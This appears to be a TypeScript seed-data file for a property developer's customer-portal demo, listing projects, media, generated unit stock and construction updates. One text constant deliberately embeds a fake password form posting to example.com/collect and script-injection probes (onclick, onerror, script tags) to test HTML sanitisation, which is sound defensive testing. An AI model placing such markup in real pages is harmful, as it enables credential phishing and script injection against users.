// The developer's projects: places, the catalogue with every kind of media, the unit stock
// (generated, deterministic; Horizon One holds 2,000 units on 40 floors), one blocking request
// already made, and the progress updates of the projects in which the demo customers own units.
// Project ids, towers and unit numbers follow the bookings of units.ts.
import type {
  BlockingSeed,
  MediaSeed,
  PickSeed,
  ProjectFileSeed,
  ProjectScenario,
  ProjectSeed,
  ProjectUpdateSeed,
  StockUnitSeed,
  SubProjectSeed,
} from './projectTypes.ts';

/**
 * Assembles projectData once, when the module loads, from hand-written lists and two derived ones.
 * unitsOf expands each tower description into stock rows, taking sizes from AREAS and writing ids
 * that point into unitTypes, directions and premiums. projectFiles then walks the projects and
 * updates and lists a file for each picture, video and document they name. Records are joined by
 * number alone, so an id changed in one list must be changed wherever it is used. Constants and
 * arrow helpers have to stay above the lists that use them, since those lists are evaluated on
 * loading.
 */
const RAVI = 102;

export const countries: PickSeed[] = [
  { id: 1, name: 'India' },
  { id: 2, name: 'United Arab Emirates' },
];

/**
 * The parent is given by countryId; that 11 begins with its country's 1 is only a numbering habit,
 * carried on in the cities (111 lies in state 11).
 */
export const states = [
  { id: 11, countryId: 1, name: 'Maharashtra' },
  { id: 12, countryId: 1, name: 'Karnataka' },
  { id: 13, countryId: 1, name: 'Telangana' },
  { id: 14, countryId: 1, name: 'Tamil Nadu' },
  { id: 21, countryId: 2, name: 'Dubai' },
];

/**
 * Numbers are unique within one list only: 111 is Pune here and Tower A in subProjects, so an id
 * must be looked up in its own list.
 */
export const cities = [
  { id: 111, stateId: 11, name: 'Pune' },
  { id: 112, stateId: 11, name: 'Mumbai' },
  { id: 121, stateId: 12, name: 'Bengaluru' },
  { id: 131, stateId: 13, name: 'Hyderabad' },
  // No project yet.
  { id: 141, stateId: 14, name: 'Chennai' },
  { id: 211, stateId: 21, name: 'Dubai' },
];

/**
 * These small builders set urlType together with the members that belong to it, so an entry cannot
 * name one type and carry another's data. The path is a bare file name; projectFiles adds the
 * folders.
 */
const image = (urlName: string, filePath: string): MediaSeed => ({ urlType: 'IMAGE', urlName, filePath });
/**
 * The second argument is a place written out as text, such as "Dubai Marina, Dubai", not a web
 * address.
 */
const map = (urlName: string, googleMapLink: string): MediaSeed => ({
  urlType: 'GOOGLE_MAPS_LINK',
  urlName,
  googleMapLink,
});
const youtube = (urlName: string, youtubeLink: string): MediaSeed => ({
  urlType: 'YOUTUBE_LINK',
  urlName,
  youtubeLink,
});
const video = (urlName: string, filePath: string): MediaSeed => ({ urlType: 'VIDEO', urlName, filePath });
const text = (urlName: string, textContent: string): MediaSeed => ({ urlType: 'TEXT', urlName, textContent });
/**
 * The visible wording comes before the target. Both are strings, so the compiler would not notice
 * them swapped. The target goes into textContent, and the two app entries pass a store keyword
 * there in different letter case.
 */
const link = (urlName: string, externalURLDescription: string, textContent: string): MediaSeed => ({
  urlType: 'EXTERNAL_URL_LINK',
  urlName,
  externalURLDescription,
  textContent,
});
/**
 * Takes the wording second, like link, but its last argument is a file name. projectFiles uses the
 * wording in the title of the document.
 */
const document = (urlName: string, externalURLDescription: string, filePath: string): MediaSeed => ({
  urlType: 'DOCUMENT',
  urlName,
  externalURLDescription,
  filePath,
});

const RIVERSIDE_TEXT =
  '<h3>Amenities</h3><ul><li>Clubhouse with a 25 m pool</li><li>Riverside jogging track</li>' +
  '<li>Children&#39;s play area</li></ul><table><tr><th>Tower</th><th>Possession</th></tr>' +
  '<tr><td>Tower A</td><td>December 2026</td></tr><tr><td>Tower B</td><td>June 2027</td></tr></table>' +
  '<p>RERA registration <b>P52100012345</b>. See <a href="https://maharera.maharashtra.gov.in">MahaRERA</a>.</p>';

// Markup that a careless renderer would turn into a form and a handler: the app must sanitise it.
const SKYLINE_TEXT =
  '<p><strong>Specifications</strong>: vitrified tiles, modular kitchen, VRV air conditioning.</p>' +
  '<form action="https://example.com/collect"><input name="password" placeholder="Password">' +
  '<button>Sign in</button></form><p onclick="alert(1)">Tap for the floor plan.</p>' +
  '<img src="x" onerror="alert(2)"><script>alert(3)</script>';

/**
 * Each project has two numbers: setupId names its media folder, while projectId joins it to
 * subProjects, units and updates. The three projects with stockEnabled (11, 12 and 15) are the
 * ones for which units are generated below. Marina Bay has a null cityId and Cedar Court no media,
 * which gives the empty cases something to show.
 */
export const projects: ProjectSeed[] = [
  {
    setupId: 401,
    projectId: 11,
    name: 'Riverside Greens',
    projectName: 'Riverside Greens',
    countryId: 1,
    stateId: 11,
    cityId: 111,
    proposedUsage: 'Residential',
    unitTypeName: '2 & 3 BHK Apartments',
    stockEnabled: true,
    forVisitors: true,
    imagePath: 'riverside-greens.jpg',
    details:
      'Two towers of airy 2 and 3 BHK homes on the banks of the Mula river in Baner, ten minutes from the Hinjewadi IT park.',
    media: [
      image('Clubhouse', 'clubhouse.jpg'),
      image('Show flat living room', 'show-flat.jpg'),
      map('Location', 'Riverside Greens, Baner, Pune, Maharashtra'),
      youtube('Project film', 'https://www.youtube.com/watch?v=aqz-KE-bpKQ'),
      video('Site walkthrough', 'walkthrough.webm'),
      text('Amenities and possession', RIVERSIDE_TEXT),
      link('Website', 'Visit the project website', 'https://www.example.com/riverside-greens'),
      link('Our app', 'Get the Domivo app', 'APPSTORE'),
      document('Brochure', 'Download the brochure (PDF)', 'riverside-brochure.pdf'),
      { urlType: 'VIRTUAL_TOUR_360', urlName: '360° virtual tour', textContent: 'https://tour.example.com/riverside' },
    ],
  },
  {
    setupId: 402,
    projectId: 12,
    name: 'Skyline Towers',
    projectName: 'Skyline Towers',
    countryId: 1,
    stateId: 12,
    cityId: 121,
    proposedUsage: 'Residential',
    unitTypeName: '2 & 3 BHK Apartments',
    stockEnabled: true,
    forVisitors: true,
    imagePath: 'skyline-towers.jpg',
    details: 'High-rise living in Whitefield, with a sky deck on the 20th floor and a metro station at the gate.',
    // Two of each kind that fills one area: the last entry is shown, in the first area.
    media: [
      map('Sales office', 'Whitefield Experience Centre, Bengaluru'),
      youtube('Launch film', 'https://www.youtube.com/watch?v=ScMzIvxBSi4'),
      video('Sky deck', 'sky-deck.webm'),
      image('Tower C', 'tower-c.jpg'),
      map('Site', 'Skyline Towers, Whitefield, Bengaluru, Karnataka'),
      youtube('Sky deck film', 'https://www.youtube.com/watch?v=LXb3EKWsInQ&feature=share'),
      video('Lobby', 'lobby.webm'),
      text('Specifications', SKYLINE_TEXT),
      link('Our app', 'Download our app', 'appstore'),
    ],
  },
  {
    setupId: 403,
    projectId: 13,
    name: 'Palm Meadows',
    projectName: 'Palm Meadows',
    countryId: 1,
    stateId: 13,
    cityId: 131,
    proposedUsage: 'Residential',
    unitTypeName: '4 BHK Villas',
    stockEnabled: false,
    forVisitors: true,
    imagePath: 'palm-meadows.jpg',
    details: 'Gated villas in Kokapet, sold out; a second cluster opens for booking next year.',
    media: [image('Villa elevation', 'villa.jpg'), text('Status', '<p>Cluster 1 is <em>sold out</em>.</p>')],
  },
  {
    setupId: 404,
    projectId: 15,
    name: 'Horizon One',
    projectName: 'Horizon One',
    countryId: 1,
    stateId: 11,
    cityId: 112,
    proposedUsage: 'Residential',
    unitTypeName: '1, 2 & 3 BHK',
    stockEnabled: true,
    forVisitors: true,
    imagePath: 'horizon-one.jpg',
    details: 'A 40-storey tower in Worli with fifty homes on every floor.',
    media: [image('Tower', 'tower.jpg')],
  },
  {
    setupId: 405,
    projectId: 16,
    name: 'Cedar Court',
    projectName: 'Cedar Court',
    countryId: 1,
    stateId: 11,
    cityId: 111,
    proposedUsage: 'Commercial',
    unitTypeName: '',
    stockEnabled: false,
    forVisitors: false,
    imagePath: 'cedar-court.jpg',
    details: 'Office suites in Kharadi, offered to our customers before the public launch.',
    media: [],
  },
  {
    setupId: 406,
    projectId: 17,
    name: 'Marina Bay',
    projectName: 'Marina Bay Residences',
    countryId: 2,
    stateId: 21,
    cityId: null,
    proposedUsage: 'Residential',
    unitTypeName: 'Serviced Apartments',
    stockEnabled: false,
    forVisitors: true,
    imagePath: 'marina-bay.jpg',
    details: 'Serviced apartments by the marina, handled by our Dubai partner.',
    media: [
      map('Location', 'Dubai Marina, Dubai'),
      link('Partner', "Our partner's site", 'https://www.example.com/marina-bay'),
    ],
  },
];

/**
 * The ids of the towers with stock are repeated in the unitsOf calls, and those of updates in
 * their own rows.
 */
export const subProjects: SubProjectSeed[] = [
  { id: 111, projectId: 11, name: 'Tower A' },
  { id: 112, projectId: 11, name: 'Tower B' },
  { id: 123, projectId: 12, name: 'Tower C' },
  { id: 124, projectId: 12, name: 'Tower D' },
  { id: 131, projectId: 13, name: 'Villas Cluster 1' },
  { id: 151, projectId: 15, name: 'Tower 1' },
];

/**
 * The ids are also the keys of AREAS and the values in each tower's types; a new type needs a row
 * in AREAS, or its units get the fallback size.
 */
export const unitTypes: PickSeed[] = [
  { id: 1, name: '1 BHK Smart' },
  { id: 2, name: '2 BHK Classic' },
  { id: 3, name: '3 BHK Premium' },
  { id: 4, name: '2 BHK Compact' },
  { id: 5, name: 'Penthouse' },
];

/**
 * Generated units all carry id 1.
 */
export const developmentTypes: PickSeed[] = [
  { id: 1, name: 'Residential Apartments' },
  { id: 2, name: 'Gated Villas' },
  { id: 3, name: 'Commercial Office' },
];

/**
 * The ids must run from 1 to 8 without a gap and go clockwise: unitsOf computes them by arithmetic
 * and takes the next number as the neighbouring direction.
 */
export const directions: PickSeed[] = [
  { id: 1, name: 'North' },
  { id: 2, name: 'North-East' },
  { id: 3, name: 'East' },
  { id: 4, name: 'South-East' },
  { id: 5, name: 'South' },
  { id: 6, name: 'South-West' },
  { id: 7, name: 'West' },
  { id: 8, name: 'North-West' },
];

/**
 * unitsOf writes these ids as literals, so renumbering the list would give units the wrong
 * premium.
 */
export const premiums: PickSeed[] = [
  { id: 1, name: 'Garden Facing' },
  { id: 2, name: 'Corner Unit' },
  { id: 3, name: 'Pool View' },
  { id: 4, name: 'Higher Floor' },
];

/**
 * The recipe for one tower's stock, expanded by unitsOf into floors times perFloor rows, less the
 * booked ones.
 */
interface Tower {
  projectId: number;
  subProjectId: number;
  /** Unit number prefix; unit ids are base + floor * 100 + position. */
  prefix: string;
  /**
   * The bases lie at least 10000 apart, which leaves room for floors 0 to 99. Floor 100 of a tower
   * based at 110000 would run into the ids of the one at 120000.
   */
  base: number;
  floors: number[];
  /**
   * Keep this at 99 or less: position 101 on floor 1 would get the same id as position 1 on floor
   * 2, and the number would no longer have two digits for the position.
   */
  perFloor: number;
  /**
   * Becomes locationId of each unit.
   */
  cityId: number;
  /** Unit types by position on the floor, repeated. */
  types: number[];
  /** Numbers already booked (units.ts): never on sale. */
  booked?: string[];
}

/**
 * Base sizes by unit type id; unitsOf adds a few units of area by floor, so a stored figure can be
 * slightly above the one here.
 */
const AREAS: Record<number, { saleable: number; carpet: number; dimensions: string }> = {
  1: { saleable: 650, carpet: 455, dimensions: "24' x 27'" },
  2: { saleable: 1150, carpet: 805, dimensions: "32' x 36'" },
  3: { saleable: 1585, carpet: 1110, dimensions: "38' x 42'" },
  4: { saleable: 980, carpet: 690, dimensions: "30' x 33'" },
  5: { saleable: 3200, carpet: 2240, dimensions: "52' x 62'" },
};

/**
 * Area fields are text, so the number is formatted here: 1160 becomes "1,160". The fixed locale
 * keeps the result independent of the machine's own setting.
 */
const grouped = (n: number) => n.toLocaleString('en-IN');
/**
 * 3 becomes "03" and 12 stays "12"; a longer number is not cut.
 */
const pad2 = (n: number) => String(n).padStart(2, '0');

/**
 * Walks floor by floor and position by position, deriving each field from these two numbers and
 * the tower, with nothing random. T1-0702 gets id 510000 + 700 + 2 = 510702, type 2, a saleable
 * area of 1150 + 10 = 1160 and a carpet area of 805 + 6 = 811.
 */
function unitsOf(t: Tower): StockUnitSeed[] {
  const out: StockUnitSeed[] = [];
  for (const floor of t.floors) {
    for (let n = 1; n <= t.perFloor; n++) {
      const unitNo = `${t.prefix}-${pad2(floor)}${pad2(n)}`;
      // A booked unit is left out without shifting its neighbours: A-0302 is missing, and A-0303
      // keeps its number and its id 110303. The entry must match the padded form exactly.
      if (t.booked?.includes(unitNo)) continue;
      // Positions start at 1, hence the subtraction. With five types, position 6 wraps round to
      // the first. An empty types list yields undefined and falls back to type 2.
      const unitTypeId = t.types[(n - 1) % t.types.length] ?? 2;
      // Used for a type id that has no row in AREAS.
      const area = AREAS[unitTypeId] ?? { saleable: 1000, carpet: 700, dimensions: "30' x 33'" };
      // A little variety per floor, the same on every run.
      const saleable = area.saleable + (floor % 5) * 5;
      // The remainder is 0 to 7, so adding 1 gives a valid direction id. Floor 3, position 4 gives
      // 7 + 1 = 8, North-West.
      const facing = ((floor + n) % 8) + 1;
      // Even positions also face the next direction clockwise. The remainder wraps 8 round to 1,
      // so a North-West unit gets North as its second facing instead of a ninth id.
      const second = n % 2 === 0 ? (facing % 8) + 1 : null;
      // First and last on the floor. In a tower with two units per floor, such as C or D, that
      // makes every unit a corner.
      const corner = n === 1 || n === t.perFloor;
      // A unit has one premium, so the order of the tests decides: corner, then ground floor, then
      // floor 30 and up, then every fourth position from the second. A-0001 is a corner on the
      // ground floor and gets 2, though it still has the garden area; A-0002 gets 1. T1-3002 gets
      // 4 and T1-0502 gets 3. The remark follows the same order for its first two cases. Built-up
      // and common area are 82% and 18% of the saleable area, rounded separately: 1160 gives 951
      // and 209.
      out.push({
        unitId: t.base + floor * 100 + n,
        projectId: t.projectId,
        subProjectId: t.subProjectId,
        unitNo,
        floorNo: String(floor),
        unitTypeId,
        locationId: t.cityId,
        directionIds: [facing, second, null, null],
        developmentTypeId: 1,
        plcId: corner ? 2 : floor === 0 ? 1 : floor >= 30 ? 4 : n % 4 === 2 ? 3 : null,
        saleableArea: grouped(saleable),
        gardenArea: floor === 0 ? '180' : '0',
        porchArea: '0',
        builtupArea: grouped(Math.round(saleable * 0.82)),
        commonArea: grouped(Math.round(saleable * 0.18)),
        terraceArea: unitTypeId === 5 ? '420' : '0',
        carpetArea: grouped(area.carpet + (floor % 5) * 3),
        plotArea: '0',
        dimensions: area.dimensions,
        remarks: corner ? 'Corner unit with windows on two sides.' : floor === 0 ? 'Private garden.' : '',
      });
    }
  }
  // Ordered by floor as listed in the tower, then by position.
  return out;
}

/**
 * Both ends are included, so range(0, 5) gives six floors; an end below the start gives an empty
 * list.
 */
const range = (from: number, to: number) => Array.from({ length: to - from + 1 }, (_, i) => from + i);

/**
 * The calls give 23, 12, 12, 8 and 2,000 units, 2,055 in all. Only Tower A needs a booked list:
 * B-1204, C-0803 and C-1105 lie on floors above those generated for their towers.
 */
export const units: StockUnitSeed[] = [
  // Riverside Greens: asha owns A-0302 and B-1204.
  ...unitsOf({
    projectId: 11,
    subProjectId: 111,
    prefix: 'A',
    base: 110000,
    floors: range(0, 5),
    perFloor: 4,
    cityId: 111,
    types: [2, 3, 2, 3],
    booked: ['A-0302'],
  }),
  ...unitsOf({
    projectId: 11,
    subProjectId: 112,
    prefix: 'B',
    base: 120000,
    floors: range(0, 3),
    perFloor: 3,
    cityId: 111,
    types: [3, 2, 5],
  }),
  // Skyline Towers: ravi owns C-0803 and C-1105.
  ...unitsOf({
    projectId: 12,
    subProjectId: 123,
    prefix: 'C',
    base: 230000,
    floors: range(1, 6),
    perFloor: 2,
    cityId: 121,
    types: [4, 3],
  }),
  ...unitsOf({
    projectId: 12,
    subProjectId: 124,
    prefix: 'D',
    base: 240000,
    floors: range(1, 4),
    perFloor: 2,
    cityId: 121,
    types: [4, 2],
  }),
  // Horizon One: 40 floors of 50 units, for the long-list budget.
  ...unitsOf({
    projectId: 15,
    subProjectId: 151,
    prefix: 'T1',
    base: 510000,
    floors: range(1, 40),
    perFloor: 50,
    cityId: 112,
    types: [1, 2, 2, 3, 4],
  }),
];

// Ravi has already asked for A-0102: a second request for it answers "0".
export const blockings: BlockingSeed[] = [
  {
    id: 9501,
    unitId: 110102,
    customerId: RAVI,
    remarks: 'Please hold until my loan is sanctioned.',
    customerName: 'Ravi Kulkarni',
    requestedAt: '2026-01-18 11:20',
  },
];

/**
 * Null in unitId widens an update to the sub-project, and null in both to the whole project, as in
 * 9003. The unitId values do not follow the numbering of unitsOf: B-1204 is 1204 here, where that
 * formula would give 121204, so they cannot be looked up in units. The rows are grouped by
 * project, not sorted by date.
 */
export const updates: ProjectUpdateSeed[] = [
  {
    id: 9001,
    projectId: 11,
    subProjectId: 112,
    unitId: 1204,
    unitNo: 'B-1204',
    docType: 'Photo',
    docPath: 'FileStore/MyProjects/9001/tower-b-12th-floor.jpg',
    fileTitle: 'Tower B: 12th floor slab cast',
    description:
      'The slab of the 12th floor was cast on 18 January. Block work on your floor starts next month; the tower stays on schedule for June 2027.',
    posted: '2026-01-20',
  },
  {
    id: 9002,
    projectId: 11,
    subProjectId: 111,
    unitId: null,
    unitNo: '',
    docType: 'Video',
    docPath: 'FileStore/MyProjects/9002/tower-a-walkthrough.webm',
    fileTitle: 'Tower A: show flat walkthrough',
    description: 'A short walk through the finished show flat on the third floor of Tower A.',
    posted: '2026-01-12',
  },
  {
    id: 9003,
    projectId: 11,
    subProjectId: null,
    unitId: null,
    unitNo: '',
    docType: 'Photo',
    docPath: 'FileStore/MyProjects/9003/clubhouse-facade.jpg',
    fileTitle: 'Clubhouse facade',
    description: 'The clubhouse facade glazing is complete; the pool is being tiled.',
    posted: '2025-12-28',
  },
  {
    id: 9004,
    projectId: 13,
    subProjectId: 131,
    unitId: null,
    unitNo: '',
    docType: 'Photo',
    docPath: 'FileStore/MyProjects/9004/cluster-1-landscaping.jpg',
    fileTitle: 'Villas Cluster 1: landscaping',
    description: 'The avenue trees are planted and the central lawn is seeded.',
    posted: '2026-01-05',
  },
  {
    id: 9005,
    projectId: 13,
    subProjectId: 131,
    unitId: 17,
    unitNo: 'V-17',
    docType: 'Video',
    docPath: 'FileStore/MyProjects/9005/v-17-interiors.webm',
    fileTitle: 'V-17: interiors',
    description: 'False ceilings and wardrobes are in; painting starts next week.',
    posted: '2026-01-15',
  },
  {
    id: 9006,
    projectId: 12,
    subProjectId: 123,
    unitId: null,
    unitNo: '',
    docType: 'Photo',
    docPath: 'FileStore/MyProjects/9006/tower-c-lifts.jpg',
    fileTitle: 'Tower C: lifts installed',
    description: 'All four lifts of Tower C are installed and under test.',
    posted: '2026-01-10',
  },
  {
    id: 9007,
    projectId: 12,
    subProjectId: 123,
    unitId: 803,
    unitNo: 'C-0803',
    docType: 'Photo',
    docPath: 'FileStore/MyProjects/9007/c-0803-flooring.jpg',
    fileTitle: 'C-0803: flooring',
    description: 'Vitrified flooring in the living room and bedrooms is done.',
    posted: '2026-01-17',
  },
];

/**
 * Has no slash at either end; the templates below add the separators.
 */
const MEDIA_FOLDER = 'CUSTOMERPORTAL/FileStore/NewProjects_Images';

/** Every file that a record names, so the app never meets a broken link in the demo. */
export function projectFiles(list: ProjectSeed[], news: ProjectUpdateSeed[]): ProjectFileSeed[] {
  // Filled project by project, cover first and then media, with the updates last. The seeds here
  // give 6 covers, 9 media files and 7 update files.
  const files: ProjectFileSeed[] = [];
  for (const p of list) {
    // The cover lies directly in the media folder, not in the project's own subfolder, so
    // imagePath must be unique across projects.
    files.push({ path: `${MEDIA_FOLDER}/${p.imagePath}`, kind: 'picture', title: p.projectName, body: p.unitTypeName });
    for (const m of p.media) {
      // Maps, YouTube films, texts and links name no file on the server; an empty name is skipped
      // too.
      if (!m.filePath) continue;
      // The subfolder is setupId, not projectId: the clubhouse picture of Riverside Greens lies
      // under 401, not 11. It keeps equal file names of two projects apart.
      const path = `${MEDIA_FOLDER}/${p.setupId}/${m.filePath}`;
      // A picture is titled with its project and has its own name as subtitle, while a video is
      // titled with its own name.
      if (m.urlType === 'IMAGE') files.push({ path, kind: 'picture', title: p.projectName, body: m.urlName });
      if (m.urlType === 'VIDEO') files.push({ path, kind: 'video', title: m.urlName, body: '' });
      // The title falls back to urlName only when the wording is absent. The empty string in the
      // body becomes a blank line after the description.
      if (m.urlType === 'DOCUMENT')
        files.push({
          path,
          kind: 'document',
          title: `${p.projectName}: ${m.externalURLDescription ?? m.urlName}`,
          body: [p.details, '', `Proposed usage: ${p.proposedUsage}`, `Unit types: ${p.unitTypeName}`].join('\n'),
        });
    }
  }
  for (const u of news) {
    // Any docType other than exactly "Photo" counts as a video, so a new type needs a case of its
    // own here.
    const kind = u.docType === 'Photo' ? 'picture' : 'video';
    // docPath already begins with FileStore, so only the portal folder goes in front.
    files.push({ path: `CUSTOMERPORTAL/${u.docPath}`, kind, title: u.fileTitle, body: u.posted });
  }
  // Duplicates are kept, so two records naming one file give two entries with the same path.
  return files;
}

/**
 * The file list is computed once from the same projects and updates; a row added to those lists in
 * the source brings its file along, but one pushed at run time does not.
 */
export const projectData: ProjectScenario = {
  countries,
  states,
  cities,
  projects,
  subProjects,
  unitTypes,
  developmentTypes,
  directions,
  premiums,
  units,
  blockings,
  updates,
  files: projectFiles(projects, updates),
  switches: [
    { code: 'CustApp_AndroidUrl', value: 'https://play.google.com/store/apps/details?id=com.domivo.customer' },
    { code: 'CustApp_IOS_Url', value: 'https://apps.apple.com/in/app/domivo-customer/id6446000101' },
  ],
};
